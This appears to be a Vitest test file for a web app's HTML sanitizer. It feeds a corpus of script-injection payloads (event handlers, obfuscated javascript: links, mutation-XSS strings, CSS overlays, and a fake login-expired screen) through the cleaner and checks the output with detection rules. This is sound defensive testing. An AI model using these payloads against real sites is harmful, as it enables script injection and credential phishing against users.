// @vitest-environment jsdom
// Script-injection payloads against both roads that rich text takes to the screen. Each result is
// parsed the way the page draws it, and parsed once more from its own markup (the mutation classics
// only turn hostile on that second parse), and must hold nothing that runs, leaves, covers or fetches.
import { describe, expect, it } from 'vitest'
import { formatContent } from '@/common/formatContent'
import { sanitizeHtml, sanitizerFor } from './sanitize'

/**
 * Each row is a test title and its payload. No expected output is stated, since hazards judges
 * whatever comes back, so a new payload needs only a row here.
 */
const CORPUS: [string, string][] = [
  // scripts and event attributes
  ['script', '<script>alert(1)</script>文'],
  ['script with a source', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>文'],
  ['script split by a script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['picture onerror', '<img src=x onerror=alert(1)>'],
  ['picture onerror without quotes or blanks', '<img/src="x"/onerror=alert(1)>'],
  ['svg onload', '<svg onload=alert(1)>'],
  ['body onload', '<body onload=alert(1)>文</body>'],
  ['details ontoggle', '<details open ontoggle=alert(1)>文</details>'],
  ['video source onerror', '<video><source onerror=alert(1)></video>'],
  ['input onfocus', '<input autofocus onfocus=alert(1)>'],
  ['paragraph onclick in upper case', '<P ONCLICK="alert(1)">文</P>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['object and embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
  [
    'form action',
    '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">发</button></form>',
  ],
  ['base', '<base href="javascript:alert(1)//"><a href="/x">a</a>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['style sheet import', '<style>@import url(https://evil.example/x.css);</style>文'],
  ['link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['template', '<template><script>alert(1)</script></template>'],
  // script and data addresses in links, with their entity and control-character variants
  ['javascript: link', '<a href="javascript:alert(1)">a</a>'],
  ['javascript: in mixed case', '<a href="JaVaScRiPt:alert(1)">a</a>'],
  ['javascript: after blanks', '<a href="   javascript:alert(1)">a</a>'],
  ['javascript: with a tab entity', '<a href="java&#09;script:alert(1)">a</a>'],
  ['javascript: with a line-feed entity', '<a href="java&#x0A;script:alert(1)">a</a>'],
  ['javascript: with a literal tab', '<a href="java\tscript:alert(1)">a</a>'],
  ['javascript: with a leading control character', '<a href="\u0001javascript:alert(1)">a</a>'],
  ['javascript: with a null character', '<a href="java\u0000script:alert(1)">a</a>'],
  [
    'javascript: as decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">a</a>',
  ],
  [
    'javascript: as hex entities without ";"',
    '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">a</a>',
  ],
  ['javascript: with a named colon', '<a href="javascript&colon;alert(1)">a</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">a</a>'],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>'],
  ['data: link in upper case', '<a href="DATA:text/html,<script>alert(1)</script>">a</a>'],
  ['data: link with an entity', '<a href="&#100;ata:text/html,<script>alert(1)</script>">a</a>'],
  ['data: svg link', '<a href=" data:image/svg+xml,<svg onload=alert(1)>">a</a>'],
  ['javascript: picture', '<img src="javascript:alert(1)">'],
  ['data: page as a picture', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['svg link', '<svg><a xlink:href="javascript:alert(1)"><text>a</text></a></svg>'],
  ['math link', '<math href="javascript:alert(1)">a</math>'],
  // the mutation classics
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['svg style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  [
    'math mglyph style',
    '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
  ],
  [
    'nested forms',
    '<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  ],
  ['svg with a styled picture', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
  ['markup inside an attribute', '<a href="https://ok.example/" title="<img src=x onerror=alert(1)>">a</a>'],
  [
    'picture markup inside a picture attribute',
    '<img alt="<img onerror=alert(1) x" src="https://ok.example/a.png">',
  ],
  ['comment that closes early', '<!--><img src=x onerror=alert(1)>-->'],
  ['textarea closing early', '<textarea></textarea><img src=x onerror=alert(1)></textarea>'],
  // style overlays and fetches
  [
    'full-screen overlay',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">请重新登录</div>',
  ],
  ['overlay in upper case with blanks', '<div style="POSITION : FIXED ; INSET : 0">遮</div>'],
  ['overlay behind a comment', '<div style="color:red;/**/position:fixed">遮</div>'],
  ['moved off its place', '<p style="position:absolute;left:-9999px">藏</p>'],
  ['pulled over the page', '<p style="margin-top:-500px;transform:translate(0,-200px)">压</p>'],
  ['background picture', '<div style="background-image:url(https://evil.example/t.png)">文</div>'],
  ['background shorthand with a script address', '<div style="background:url(javascript:alert(1))">文</div>'],
  ['escaped url', '<div style="background:\\75 rl(https://evil.example/t.png)">文</div>'],
  ['expression', '<div style="width:expression(alert(1))">文</div>'],
  ['bindings', '<div style="-moz-binding:url(https://evil.example/x.xml#x);behavior:url(x.htc)">文</div>'],
  [
    'list and cursor pictures',
    '<ul style="list-style-image:url(https://evil.example/)"><li style="cursor:url(x.cur),auto">文</li></ul>',
  ],
  [
    'a style on a picture',
    '<img src="https://ok.example/a.png" style="position:fixed;top:0;left:0;width:100%">',
  ],
  ['an app class that covers the screen', '<div class="van-overlay">遮</div>'],
  ['an id that page code might look up', '<div id="app">文</div>'],
]

/**
 * Written in lower case because localName is lower case for HTML elements, whatever the payload
 * used. svg and math are on the list as elements too, not only for what they contain: their
 * content is parsed by other rules than HTML, which the mutation payloads build on.
 */
const BANNED_TAGS = new Set(
  'script style iframe frame frameset object embed form input button textarea select base meta link template noscript svg math video audio source details'.split(
    ' ',
  ),
)
/**
 * Matches the whole property name, so margin-top is not caught by its `top`. A margin that pulls
 * content over the page is found by its negative value instead.
 */
const PLACING = /^(?:position|top|right|bottom|left|inset|z-index|transform|translate|float|clip|clip-path)$/
/**
 * Searched anywhere in a declaration, in the name as well as the value, so `image` covers both
 * background-image and list-style-image. The backslash is there because a CSS escape can spell a
 * word without its letters, as `\75 rl(` does for `url(` in the corpus.
 */
const FETCHING = /url\(|image|binding|behavior|expression|@import|\\/i

function parse(html: string): HTMLElement {
  // The browser's parser does the reading: it repairs broken nesting, lower-cases HTML names and
  // decodes entities in attributes. The checks thus see `javascript:` in a link however the
  // payload spelled its letters. The element is never attached to the document.
  const host = document.createElement('div')
  host.innerHTML = html
  return host
}

/** What a drawn result holds that it must not; [] when it is safe. */
function hazards(html: string): string[] {
  // Findings are collected as text instead of a yes or no, so a failed comparison with [] shows
  // which element and attribute caused it.
  const found: string[] = []
  // The contents of a template element are not reached by this query, as they live in a fragment
  // of their own. The template tag itself is banned, so one is reported without looking inside.
  for (const el of parse(html).querySelectorAll('*')) {
    const tag = el.localName
    if (BANNED_TAGS.has(tag)) found.push(`<${tag}>`)
    for (const { name, value } of [...el.attributes]) {
      // A prefix test instead of a list of events, so a handler name that the corpus does not use
      // is found as well.
      if (name.startsWith('on')) found.push(`${tag} ${name}`)
      // class and id count although they run nothing: an app class such as van-overlay could cover
      // the screen without a style attribute, and an id could be picked up by page code.
      if (['class', 'id', 'srcdoc', 'formaction', 'action', 'xlink:href', 'data'].includes(name))
        found.push(`${tag} ${name}`)
      // Allows three schemes and reports the rest, so a scheme nobody listed is a finding too. The
      // value is not trimmed first: a blank or control character left in front of the scheme also
      // fails, and so does a relative address.
      if (name === 'href' && !/^(?:https?:|mailto:)/i.test(value)) found.push(`${tag} href=${value}`)
      // Pictures may besides be data:image/ addresses, or hold no colon at all, like the plain `x`
      // in several payloads. The last alternative has to reach the end of the value, so a colon
      // anywhere rules out reading it as a relative address.
      if (name === 'src' && !/^(?:https?:|data:image\/|[^:]*$)/i.test(value))
        found.push(`${tag} src=${value}`)
      if (name === 'style') {
        // A plain split and not a CSS parse: a semicolon inside quotes cuts a declaration in two,
        // and each half is then checked as if it stood alone.
        for (const declaration of value.split(';')) {
          // The rest is joined again with ":" because a value can hold colons of its own, as
          // `url(https:` does; taking only the second piece would cut it short.
          const [property = '', ...rest] = declaration.split(':')
          const text = rest.join(':')
          if (PLACING.test(property.trim().toLowerCase())) found.push(`${tag} style ${property.trim()}`)
          if (FETCHING.test(declaration)) found.push(`${tag} style ${declaration.trim()}`)
          // Looks for a minus before a digit at the start of the value or after a blank, as in
          // `-9999px`. The `-200px` inside translate(0,-200px) follows a comma and is not matched
          // here; that declaration is reported through the property name transform.
          if (/(?:^|\s)-\s*\d/.test(text)) found.push(`${tag} style ${declaration.trim()}`)
        }
      }
    }
  }
  return found
}

// The same rows run once for each function, so a failure names both the road and the payload.
describe.each([
  ['sanitizeHtml', sanitizeHtml],
  ['formatContent', formatContent],
])('%s against the injection corpus', (_road, clean) => {
  it.each(CORPUS)('%s', (_label, payload) => {
    const out = clean(payload)
    expect(hazards(out)).toEqual([])
    // drawn, read back and drawn again, as an editor or a second render would
    expect(hazards(parse(out).innerHTML)).toEqual([])
  })
})

describe('what the corpus keeps', () => {
  it('keeps the text and the harmless formatting around a payload', () => {
    // Several rules meet in one string. position and top go while color stays; the picture loses
    // onerror and gains a bound width; the link loses onclick and gains target and rel. Comparing
    // the exact text also fixes the order in which attributes and declarations are written.
    const out = sanitizeHtml(
      '<p style="color:red;position:fixed;top:0">通知<img src=x onerror=alert(1)></p><a href="https://ok.example/n?id=1" onclick="x()">详情</a>',
    )
    expect(out).toBe(
      '<p style="color:red">通知<img src="x" style="max-width:100%;height:auto"></p>' +
        '<a href="https://ok.example/n?id=1" target="_blank" rel="noopener noreferrer">详情</a>',
    )
  })

  it('keeps a web or mail link whose address the browser would read the same', () => {
    // The second address has blanks around it and is expected back trimmed, since a browser strips
    // them before it follows a link.
    for (const href of ['https://ok.example/a', ' http://ok.example/b ', 'mailto:hr@ok.example']) {
      // If the link were removed there would be no element here, and reading its attribute would
      // throw, which fails the test as well.
      const link = parse(sanitizeHtml(`<a href="${href}">a</a>`)).querySelector('a')!
      expect(link.getAttribute('href'), href).toBe(href.trim())
    }
  })
})

// Server text that would pose as the app: a block the size of the screen drawing a fake screen
// between the bars, a link that covers the description and takes every tap on it away.
const POSERS: [string, string][] = [
  [
    'a block the size of the screen',
    '<div style="width:100vw;height:100vh;background:#fff;padding-top:40vh;font-size:6vw">登录已过期 请重新输入密码</div>',
  ],
  ['a fixed height', '<div style="height:2000px;background:#fff">登录已过期 请重新输入密码</div>'],
  [
    'small viewport units',
    '<div style="min-width:1svw;height:90dvh;line-height:90lvh;margin:10vmin">遮</div>',
  ],
  ['a line as tall as the screen', '<p style="line-height:2000px;background:#fff">登录已过期</p>'],
  ['padding that fills the screen', '<p style="padding:1200px 0;background:#fff">登录已过期</p>'],
  ['padding in ems and a share of the width', '<p style="padding:80em 0 200%;margin:40rem 0">登录已过期</p>'],
  ['type the size of the screen', '<p style="font-size:400px;font:bold 30in serif">登</p>'],
  ['a border as wide as the screen', '<div style="border:900px solid #fff;border-width:2in">遮</div>'],
  ['a width far beyond the column', '<div style="width:3000px;max-width:none">宽</div>'],
  [
    'a link 3000 pixels wide',
    '<a href="https://evil.example/" style="display:block;width:3000px;height:3000px;padding:40px">详情</a>',
  ],
  ['a link around a block', '<a href="https://evil.example/"><div style="height:3000px">岗位描述</div></a>'],
  [
    'a link around a picture',
    '<a href="https://evil.example/"><img src="https://evil.example/a.png" width="3000" height="3000"></a>',
  ],
  [
    'a link stretched by its box',
    '<div style="display:flex"><a href="https://evil.example/">看</a><p>长文</p></div>',
  ],
  [
    'a link that names the app window',
    '<a href="https://evil.example/" target="_top">看</a><a href="https://evil.example/" target="_self">看</a>',
  ],
  [
    'a link with big type',
    '<a href="https://evil.example/" style="font-size:300px;line-height:3000px">看</a>',
  ],
]

/** Pixels of a length as the test reads it; NaN when it is no length it knows. */
function pixels(length: string): number {
  // The whole text has to be one number with an optional unit. Viewport units give NaN, which no
  // comparison with a limit catches, so poses looks for them in a step of its own.
  const found = /^([\d.]+)(px|em|rem|pt|in|cm|mm|%)?$/.exec(length)
  if (!found) return NaN
  // em and rem are taken at 16 pixels, the usual default size, and an inch at 96, which makes a
  // point 4/3 of a pixel. So 80em reads as 1280 and 30in as 2880.
  const scale: Record<string, number> = { px: 1, em: 16, rem: 16, pt: 4 / 3, in: 96, cm: 37.8, mm: 3.78 }
  // A percentage counts 4.3 pixels a point: 200% reads as 860, and 22% as 94.6, just under the
  // limit of 96 used in poses. A bare number falls back to px, so a line-height of 1.8 reads as
  // 1.8 and passes.
  return found[2] === '%' ? Number(found[1]) * 4.3 : Number(found[1]) * (scale[found[2] ?? 'px'] ?? 1)
}

/** How a drawn result could pose as the app; [] when it cannot. */
function poses(html: string): string[] {
  const found: string[] = []
  for (const el of parse(html).querySelectorAll<HTMLElement>('*')) {
    const tag = el.localName
    // Turns the style into pairs of lower-case name and trimmed value: `width:640px;color:red`
    // becomes width with 640px and color with red. The empty piece behind a closing semicolon is
    // dropped, so it does not count as a declaration.
    const declarations = (el.getAttribute('style') ?? '')
      .split(';')
      .filter((d) => d.trim() !== '')
      .map((d) => [d.split(':')[0].trim().toLowerCase(), d.split(':').slice(1).join(':').trim()] as const)
    // Takes the last declaration of a name, as CSS does between equals, so a max-width that a
    // later one replaces does not count as the bound.
    const value = (name: string) => declarations.filter(([n]) => n === name).at(-1)?.[1]
    for (const [name, text] of declarations) {
      // Covers the plain viewport units and their small, large and dynamic forms, such as 1svw,
      // 90lvh and 90dvh. Size does not matter here: even 1svw is a finding.
      if (/\d\s*[sld]?v(?:w|h|min|max|i|b)\b/i.test(text)) found.push(`${tag} ${name}:${text}`)
      // height, min-height and max-height all end in `height`, and for them only auto is accepted,
      // however small the length. line-height is exempt because text needs it; the length limit
      // below still applies to it.
      if (/height$/.test(name) && name !== 'line-height' && text !== 'auto')
        found.push(`${tag} ${name}:${text}`)
      // A flex or grid box can stretch its children, which would enlarge a link without any style
      // on the link itself, as in the row where a link sits beside a long text.
      if (name === 'display' && !/^(?:inline|block|inline-block|list-item|none)$/.test(text))
        found.push(`${tag} ${name}:${text}`)
      // Hex colours and quoted text are removed first, as their digits are no lengths: the `#999`
      // of a border would otherwise read as 999 pixels. A value with several parts gives several
      // lengths, so `padding:1200px 0` yields 1200px and 0.
      const lengths = text.replace(/#[0-9a-f]+|'[^']*'/gi, '').match(/[\d.]+[a-z%]*/gi) ?? []
      // A width may exceed the limit if max-width:100% holds the box to its column, as in
      // `width:640px;max-width:100%`. The bound itself needs this exemption too, since 100% reads
      // as 430 pixels. Border widths are left out of it because max-width does not limit them.
      const widthHeld = name.endsWith('width') && !name.startsWith('border') && value('max-width') === '100%'
      // One length above 96 pixels is enough to report the declaration, so a large value cannot
      // hide behind a small one in a shorthand.
      if (!widthHeld && lengths.some((l) => pixels(l) > 96)) found.push(`${tag} ${name}:${text}`)
    }
    // The attribute counts at any value. A width attribute is not reported, because the max-width
    // demanded next bounds the picture whatever it says.
    if (tag === 'img' && el.hasAttribute('height')) found.push('img height')
    if (tag === 'img' && value('max-width') !== '100%') found.push('img without a bound width')
    if (tag === 'a') {
      // A block or picture inside a link would bring its own size to the area that takes taps, so
      // text nodes are the only children accepted.
      if ([...el.childNodes].some((node) => node.nodeType !== Node.TEXT_NODE))
        found.push('a with more than text')
      // The names listed change how the words look, not how much room they take by a stated size.
      // Even a font-size of a few pixels is a finding on a link, though the same declaration is
      // accepted on a paragraph.
      if (
        declarations.length &&
        declarations.some(
          ([name]) =>
            !/^(?:color|background-color|text-decoration|font-weight|font-style|font-family)$/.test(name),
        )
      )
        found.push(`a style ${el.getAttribute('style')}`)
      // A mailto link is not held to target and rel. For web links `_blank` is demanded because
      // the payloads also ask for `_top` and `_self`, which would load the address in place of the
      // app. The rel text is compared literally, so its two words must keep this order.
      if (/^https?:/.test(el.getAttribute('href') ?? '')) {
        if (el.getAttribute('target') !== '_blank') found.push(`a target=${el.getAttribute('target')}`)
        if (el.getAttribute('rel') !== 'noopener noreferrer') found.push(`a rel=${el.getAttribute('rel')}`)
      }
    }
  }
  return found
}

// The cleaner that sanitizerFor makes from a window joins the two exported functions here and has
// to meet the same limits.
describe.each([
  ['sanitizeHtml', sanitizeHtml],
  ['formatContent', formatContent],
  ["the server's cleaning", sanitizerFor(window)],
])('%s against text that poses as the app', (_road, clean) => {
  it.each(POSERS)('%s', (_label, payload) => {
    const out = clean(payload)
    expect(poses(out)).toEqual([])
    // The result is read back from its own markup and judged again, so a size or link that only
    // appears after a second parse is found too.
    expect(poses(parse(out).innerHTML)).toEqual([])
    // the words stay, only their size goes
    expect(parse(out).textContent?.replace(/\s/g, '')).toBe(parse(payload).textContent?.replace(/\s/g, ''))
  })
})

describe('the sizes rich text keeps', () => {
  // Counterpart of the limits above: these rows must come back character for character, so a limit
  // drawn too tight shows up here. It also means that the order of the declarations has to survive
  // the cleaning.
  it.each([
    [
      'type and spacing of the text',
      '<p style="font-size:18px;line-height:1.8;letter-spacing:2px;text-indent:2em;margin:12px 0;padding:0 8px">段</p>',
    ],
    [
      'a table at a share of the column',
      '<table style="width:100%;border:1px solid #ccc"><tbody><tr><td style="width:30%">格</td></tr></tbody></table>',
    ],
    ['a picture that fits', '<img src="https://x/a.png" style="max-width:100%;height:auto">'],
  ])('%s', (_label, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('holds a wide box to the column instead of dropping it', () => {
    // The bound is added behind the existing declarations and the 640 pixels stay: a wide column
    // shows the box at its own width, a narrower one shrinks it. This is the pairing that poses
    // accepts as a held width.
    expect(sanitizeHtml('<div style="width:640px;color:red">宽</div>')).toBe(
      '<div style="width:640px;color:red;max-width:100%">宽</div>',
    )
  })
})
